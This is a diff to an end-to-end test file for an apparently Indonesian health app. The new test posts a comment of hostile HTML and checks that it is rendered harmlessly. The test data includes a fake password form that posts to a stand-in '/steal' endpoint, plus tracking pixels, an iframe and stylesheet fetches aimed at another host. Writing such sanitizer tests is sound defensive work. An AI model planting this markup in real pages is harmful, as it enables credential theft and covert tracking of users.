@@ -1,14 +1,15 @@
 /*
  * The articles as a reader meets them: the categories, a category's articles, scrolling for
- * more, a search, an article with its comments and a comment posted; and a comment full of
- * hostile markup, stored through the service, that runs nothing and covers nothing.
+ * more, a search, an article with its comments and a comment posted; a comment full of
+ * hostile markup, stored through the service, that runs nothing and covers nothing; and one
+ * typed in the app that builds no login form and makes no phone fetch from another host.
  */
-import type { Browser } from 'playwright-core'
+import type { Browser, BrowserContext, Page } from 'playwright-core'
 import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest'
 import { createSealer } from '../../protocol/src/seal.ts'
 import { DEV_APP_ID } from '../../protocol/src/dev.ts'
 import { alertNamed, closeAlert, launchBrowser, loadingGone, nextResponse, onScreen, runJourney, see, shown, tap, waitForRoute } from '../support/browser.ts'
-import { closePromotion, demo, signInToHome, toSignIn } from '../support/app.ts'
+import { closePromotion, demo, freshAccount, signInToHome, toSignIn } from '../support/app.ts'
 
 let browser: Browser
 
@@ -110,10 +111,12 @@ describe('articles', () => {
       expect(await detail.locator('.article-body p').count()).toBeGreaterThan(1)
       expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
       expect(await detail.locator('script, [onload], [onerror], [style]').count()).toBe(0)
-      expect(await detail.locator('#bad-link').getAttribute('href')).toBeNull()
-      const overlay = detail.locator('#overlay')
-      expect(await overlay.evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed')
-      await detail.locator('#bad-link').click()
+      const badLink = detail.locator('.comment-body a').filter({ hasText: 'tautan' })
+      expect(await badLink.getAttribute('href')).toBeNull()
+      // the would-be layer's word stays, in the flow of the comment
+      await detail.locator('.comment-body').getByText(/tutup/).first().waitFor()
+      expect(await detail.locator('.comment-body, .comment-body *').evaluateAll((els) => els.filter((el) => getComputedStyle(el).position === 'fixed').length)).toBe(0)
+      await badLink.click()
       expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
       const times = await detail.locator('.comment-time').allInnerTexts()
       expect(times.every((t) => /^\d{4}-\d{2}-\d{2} \d{2}:\d{2}$/.test(t))).toBe(true)
@@ -138,4 +141,89 @@ describe('articles', () => {
       expect(dialogs).toEqual([])
     })
   })
+
+  it('a comment typed in the app builds no login form and fetches nothing from another host; the service\'s own picture shows', async () => {
+    const account = await freshAccount('markup', { name: 'Rina Kartika', birthday: '1990-07-14', hp: 81377778888 })
+    const service = inject('serviceUrl')
+    const ownPicture = `${service}/media/articles/gula-darah-1.png`
+    const elsewhere = 'http://other-host.invalid'
+    const hostile = [
+      `<form action="${elsewhere}/steal" method="post"><input type="password" name="pw" placeholder="Kata sandi"><button formaction="${elsewhere}/x">Masuk</button></form>`,
+      `<img src="${elsewhere}/pixel.png" alt="piksel">`,
+      `<img src="${elsewhere}/a.png" srcset="${elsewhere}/b.png 2x">`,
+      `<p style="background:url(${elsewhere}/bg.png)">Gambar dari layanan:</p>`,
+      `<img src="${ownPicture}" alt="gambar layanan">`,
+      `<a href="https://www.example.org/gula" target="_self">bacaan luar</a>`,
+      `<iframe src="${elsewhere}/frame"></iframe><video src="${elsewhere}/v.mp4"></video><link rel="stylesheet" href="${elsewhere}/x.css">`,
+    ].join('')
+    await runJourney(browser, 'articles-markup', async ({ context, page, shot }) => {
+      await catchOpenedLinks(context)
+      const origins = new Set([new URL(inject('appUrl')).origin, new URL(service).origin])
+      const foreign: string[] = []
+      page.on('request', (request) => {
+        const url = request.url()
+        if (!url.startsWith('data:') && !origins.has(new URL(url).origin)) foreign.push(url)
+      })
+      await toSignIn(page)
+      await signInToHome(page, account.email, account.password)
+      await closePromotion(page)
+      await tap(page, /nuravel artikel/i)
+      await waitForRoute(page, (r) => r === '/app/article-list')
+      await loadingGone(page)
+      await (await onScreen(page, page.locator('.category').filter({ hasText: 'Cek Gula Darah' }))).click()
+      await waitForRoute(page, (r) => r.startsWith('/app/article/'))
+      await loadingGone(page)
+      await shown(page.locator('.tile')).click()
+      await waitForRoute(page, (r) => r.startsWith('/app/article-detail/'))
+      await loadingGone(page)
+      const route = await waitForRoute(page, (r) => r.startsWith('/app/article-detail/'))
+
+      await shown(page.getByPlaceholder('Type Here')).fill(hostile)
+      const posted = nextResponse(page, '/v1/article/comment')
+      await tap(page, 'Kirim komentar')
+      expect((await posted).status()).toBe(200)
+      const reloaded = nextResponse(page, '/v1/article/getcomment')
+      await closeAlert(await alertNamed(page, 'Comment Sent'))
+      expect((await reloaded).status()).toBe(200)
+      await loadingGone(page)
+
+      const comment = shown(page.locator('.comment').filter({ hasText: 'Gambar dari layanan:' }))
+      await comment.waitFor()
+      const body = comment.locator('.comment-body')
+      // no form, field or button; the button's word stays as text
+      expect(await body.locator('form, input, button, textarea, select, iframe, video, link, [style], [srcset]').count()).toBe(0)
+      await body.getByText('Masuk').waitFor()
+      expect(await page.getByPlaceholder('Kata sandi').count()).toBe(0)
+      // the service's own picture shows; those from elsewhere are links the reader may open
+      const picture = body.getByRole('img', { name: 'gambar layanan' })
+      expect(await picture.getAttribute('src')).toBe(ownPicture)
+      await page.waitForFunction((src) => Array.from(document.querySelectorAll<HTMLImageElement>('.comment-body img')).some((img) => img.src === src && img.complete && img.naturalWidth > 0), ownPicture)
+      expect(await body.locator('img').count()).toBe(1)
+      expect(await body.getByRole('link', { name: 'piksel' }).getAttribute('href')).toBe(`${elsewhere}/pixel.png`)
+      await shot('hostile-comment')
+
+      // a link opens outside the app: the app's window stays where it was
+      const link = body.getByRole('link', { name: 'bacaan luar' })
+      expect([await link.getAttribute('target'), await link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer'])
+      await link.click()
+      await expect.poll(() => opened(page)).toEqual(['https://www.example.org/gula'])
+      expect(await waitForRoute(page, (r) => r === route)).toBe(route)
+      expect(context.pages()).toHaveLength(1)
+      expect(foreign).toEqual([])
+    })
+  })
 })
+
+/** Keeps the links that the app hands to the phone instead of opening them. */
+async function catchOpenedLinks(context: BrowserContext): Promise<void> {
+  await context.addInitScript(() => {
+    const opened: string[] = []
+    Object.assign(window, { __e2eOpened: opened })
+    window.open = (url?: string | URL) => {
+      opened.push(String(url))
+      return null
+    }
+  })
+}
+
+const opened = (page: Page): Promise<string[]> => page.evaluate(() => (window as unknown as { __e2eOpened: string[] }).__e2eOpened)
